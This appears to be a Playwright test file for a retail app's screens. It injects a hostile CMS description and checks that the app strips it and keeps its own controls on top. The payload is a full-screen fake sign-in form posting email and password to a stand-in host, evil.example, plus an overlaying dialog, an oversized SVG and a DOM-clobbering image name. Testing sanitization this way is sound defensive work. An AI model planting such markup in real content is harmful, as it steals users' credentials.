import { mkdirSync } from 'node:fs';
import { resolve } from 'node:path';
import type { Browser, Locator, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { launchChromium } from './support/chromium';
import { expectNoErrorScreen } from './support/errorScreens';
import { openScreens } from './support/screensApp';

// The shipped app's coupon and product descriptions are HTML from the CMS. Here the CMS answers with
// descriptions that draw a full-screen sign-in over the app posting to another host, an open dialog,
// a 1-px SVG drawing far beyond its box and pictures named after the page scripts' globals.
const shots = resolve(import.meta.dirname, '../test-results');
const HOSTILE_HOST = 'evil.example';
const HOSTILE_DESCRIPTION =
  // After some text: a style sheet first of all would be dropped by the library itself.
  '<p>Oferta da semana</p><style>form{position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff}</style>' +
  `<form action="https://${HOSTILE_HOST}/entrar" method="post"><p>Sua sessão expirou</p>` +
  '<input name="email" placeholder="E-mail"><input type="password" name="senha" placeholder="Senha">' +
  '<button>Entrar</button></form>' +
  '<dialog open><p>Toque aqui para entrar de novo.</p><p>.<br>.<br>.<br>.<br>.<br>.<br>.<br>.</p></dialog>' +
  '<svg width="1" height="1" overflow="visible"><rect x="-3000" y="-3000" width="6000" height="6000" fill="#fff"></rect></svg>' +
  '<img name="JSONPath" src="nao-existe.png" alt="">';

let browser: Browser;

beforeAll(async () => {
  browser = await launchChromium();
  mkdirSync(shots, { recursive: true });
});
afterAll(async () => {
  await browser.close();
});

const content = (page: Page): Locator => page.locator('.app-content');
const rows = (page: Page): Locator => content(page).locator('ul.media-list > li.media');

/** Every string of a JSON value that equals `from` becomes `to`. */
function replaced(value: unknown, from: string, to: string): unknown {
  if (value === from) return to;
  if (Array.isArray(value)) return value.map((each) => replaced(each, from, to));
  if (typeof value === 'object' && value !== null)
    return Object.fromEntries(Object.entries(value).map(([key, each]) => [key, replaced(each, from, to)]));
  return value;
}

/** Whether a tap at the middle of the element reaches the element itself (or what it holds). */
const foundAtItsMiddle = (element: Locator): Promise<boolean> =>
  element.evaluate((target) => {
    const box = target.getBoundingClientRect();
    const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
    return box.width > 0 && box.height > 0 && hit !== null && target.contains(hit);
  });

describe('ZANTORI descriptions from the CMS', () => {
  it.each([
    {
      name: 'coupon',
      entry: 2,
      path: ['Restaurantes', 'Almoço executivo com 20% de desconto'],
      original: '<p>Válido de segunda a sexta, das 11h às 15h, no <b>Bistrô da Praça</b>.</p>',
      description: '.panel-body',
      own: (page: Page) => [
        content(page).locator('.media-heading'),
        content(page).locator('.panel-body .text-center a'),
      ],
    },
    {
      name: 'product',
      entry: 0,
      path: ['Roupas', 'Camiseta Zantori'],
      original: '<div>Camiseta de algodão penteado com a marca bordada no peito.</div>',
      description: '.product-description',
      own: (page: Page) => [
        content(page).locator('.product-content h4').first(),
        content(page).getByText('Adicionar ao carrinho'),
      ],
    },
  ])(
    'keep the $name screen own controls on top of a description that draws a sign-in',
    async ({ entry, path, original, description, own }) => {
      const app = await openScreens(browser, { app: 'zantori' });
      const { page } = app;
      const received: string[] = [];
      await app.context.route(`https://${HOSTILE_HOST}/**`, (route) => {
        received.push(route.request().url());
        return route.fulfill({ status: 200, contentType: 'text/html', body: '<h1>Obrigado</h1>' });
      });
      await page.route('**/cms/v1/**', async (route) => {
        const answer = await route.fetch();
        const json = (await answer.json()) as unknown;
        await route.fulfill({ response: answer, json: replaced(json, original, HOSTILE_DESCRIPTION) });
      });
      await app.buttons.nth(entry).click();
      for (const title of path) await rows(page).filter({ hasText: title }).first().click();
      const shown = content(page).locator(description);
      await expect.poll(() => shown.textContent()).toContain('Sua sessão expirou');
      await expectNoErrorScreen(content(page));
      expect(await shown.locator('style, form, input, button, dialog, svg[overflow], [name]').count()).toBe(
        0,
      );
      expect(await shown.locator('svg rect').count()).toBe(1);
      for (const control of [...own(page), app.back]) expect(await foundAtItsMiddle(control)).toBe(true);
      expect(await page.evaluate(() => typeof (window as unknown as { JSONPath: unknown }).JSONPath)).toBe(
        'function',
      );
      await page.screenshot({ path: resolve(shots, `zantori-hostile-${path[1].split(' ')[0]}.png`) });
      // Back is the app's own: the screen before comes again.
      await app.back.click();
      await rows(page).filter({ hasText: path[1] }).waitFor();
      expect(received).toEqual([]);
      await app.close();
    },
  );
});
